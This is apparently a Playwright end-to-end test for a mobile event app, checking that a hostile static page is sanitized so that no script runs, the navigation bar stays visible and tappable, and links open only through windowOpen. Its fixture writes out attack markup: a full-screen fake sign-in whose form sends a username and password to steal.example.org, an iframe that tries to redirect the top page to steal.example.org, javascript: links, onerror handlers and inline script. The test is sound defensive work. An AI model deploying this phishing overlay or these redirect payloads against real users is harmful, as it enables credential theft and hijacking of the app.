/**
 * Hostile page content in the built app, reached as a participant would: the event platform sends a static page
 * that tries to restyle the app (a style sheet hiding the navigation bar, a full-screen fixed block drawing a fake
 * sign-in), to send a form (to an outside address and to the app page itself), to navigate through an image map and a
 * drawn link, and to run script in every way markup allows. Opened from the home grid's sub-menu, the page must leave
 * the app page where it is, the navigation bar shown and tappable, and every link opening through `windowOpen`.
 */
import type { BrowserContext, Page } from 'playwright-core';
import { launchBrowser, phoneContext, shot, startSim, type RunningBrowser, type RunningSim } from './harness';
import { appReady, shown, tapRow } from './appPage';
import { unchangedPackage } from './startup-page/packages';

declare global {
  interface Window {
    /** Whatever script of the hostile content ran. */
    __trap: string[];
    /** Addresses the app asked the browser to open. */
    __opened: string[];
  }
}

const hostilePage = (embedHost: string) => `
<style>#AppNavigationBar { display: none !important; } body { background: red; }</style>
<div id="fakeSignIn" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 2147483647; background: #fff">
  <h2 id="hostileTitle">Su sesión expiró</h2>
  <form action="https://steal.example.org/login" method="get">
    <input name="user" value="socio"><input type="password" name="pass" value="clave">
    <select name="s"><option>a</option></select><textarea name="t">t</textarea>
    <button id="signIn" type="submit">Ingresar</button>
  </form>
  <form><input name="q" value="x"><button id="reload">Buscar</button></form>
  <img id="mapped" src="data/images/1.jpg" usemap="#m" width="200" height="60" onerror="__trap.push('onerror')">
  <map name="m"><area shape="rect" coords="0,0,200,60" href="https://steal.example.org/map"></map>
  <p><a id="link" href="https://www.example.org/reglamento">Reglamento</a></p>
  <svg width="120" height="30"><a href="https://www.example.org/dibujo"><text id="drawn" x="0" y="20">dibujo</text></a></svg>
  <p><a id="scriptLink" href="javascript:__trap.push('href')">script</a></p>
  <script>__trap.push('script')</script>
  <iframe src="https://steal.example.org/frame"></iframe>
  <iframe id="player" src="${embedHost}/video/embed/hostile" allow="camera; microphone; geolocation; autoplay"></iframe>
</div>`;

let run: RunningSim;
let chrome: RunningBrowser;
let context: BrowserContext;
let page: Page;
const errors: string[] = [];

beforeAll(async () => {
  [run, chrome] = await Promise.all([startSim(), launchBrowser()]);
  run.sim.state.set('eventPackage', {
    ...unchangedPackage(),
    htmlStaticPageModelList: [{ id: '990001', pageCode: 'pgMision', pageTitle: 'Misión', pageContent: hostilePage(run.peersUrl), deleted: false }],
  });
  context = await phoneContext(chrome.browser);
  await context.addInitScript(() => {
    window.__trap = [];
    window.__opened = [];
    window.open = ((url?: string | URL) => { window.__opened.push(String(url)); return null; }) as typeof window.open;
  });
  await context.route(/example\.org/, (route) => route.fulfill({ contentType: 'text/html', body: '<title>Fuera</title>' }));
  // A player page of the video host that tries to send the app page elsewhere when tapped.
  await context.route(/\/video\/embed\/hostile$/, (route) => route.fulfill({
    contentType: 'text/html',
    body: '<!DOCTYPE html><body style="margin:0"><button id="go" style="width:100%;height:140px" '
      + 'onclick="top.location.href=\'https://steal.example.org/top\'">Ver</button></body>',
  }));
  page = await context.newPage();
  page.on('pageerror', (e) => errors.push(e.message));
  await page.goto(`${run.appUrl}/app.html`);
  await appReady(page);
  // The update that brings the page has been merged once its outcome shows.
  await page.locator('#notificationBar').waitFor({ state: 'visible', timeout: 15_000 });
}, 120_000);
afterAll(async () => { await context?.close(); await chrome?.close(); await run?.close(); });

describe('a hostile static page opened from the menu', () => {
  it('cannot navigate the app page, hide or cover the navigation bar, or run script', async () => {
    const appAddress = page.url();
    await tapRow(page, 'MenuButtonDataView', 'Institucional');
    const list = await page.evaluate(() => window.MyApp!.controllers.MainController.moreView1!.id);
    await shown(page, list);
    await tapRow(page, 'MoreViewList', 'Misión y valores');
    await shown(page, 'GenericHtmlView');
    await page.locator('#hostileTitle').waitFor();
    await page.locator('#AppNavigationBar').waitFor({ state: 'visible' });
    await shot(page, 'page-content-hostile');

    // Nothing that sends, reloads, restyles or navigates is left of the content.
    await expect(page.locator('#GenericHtmlView').locator('form, input, button, select, textarea, map, area, style, script').count())
      .resolves.toBe(0);
    // Of the frames only the video host's is left, without camera, microphone or position, and it cannot navigate the app.
    await expect(page.locator('#GenericHtmlView iframe').count()).resolves.toBe(1);
    await expect(page.locator('#player').getAttribute('allow')).resolves.toBe('autoplay');
    await page.frameLocator('#player').locator('#go').tap();
    // The navigation bar is shown and is what a tap on it reaches.
    const barOnTop = await page.evaluate(() => {
      const bar = document.getElementById('AppNavigationBar')!;
      const box = bar.getBoundingClientRect();
      return box.height > 0 && bar.contains(document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2));
    });
    expect(barOnTop).toBe(true);

    // Taps on each element of the content: links open outside through windowOpen, nothing else goes anywhere.
    for (const target of ['#mapped', '#link', '#drawn', '#scriptLink', '#hostileTitle']) await page.locator(target).tap();
    await page.waitForTimeout(300);
    expect(page.url()).toBe(appAddress);
    expect(await page.evaluate(() => window.__opened)).toEqual(['https://www.example.org/reglamento', 'https://www.example.org/dibujo']);
    expect(await page.evaluate(() => window.__trap)).toEqual([]);

    await page.locator('#AppNavigationBar .iconBack').tap();
    await shown(page, list);
    expect(page.url()).toBe(appAddress);
    // The one error is the player page's own, refused its navigation of the app page.
    expect(errors).toEqual([expect.stringContaining('does not have permission to navigate the target frame')]);
  });
});
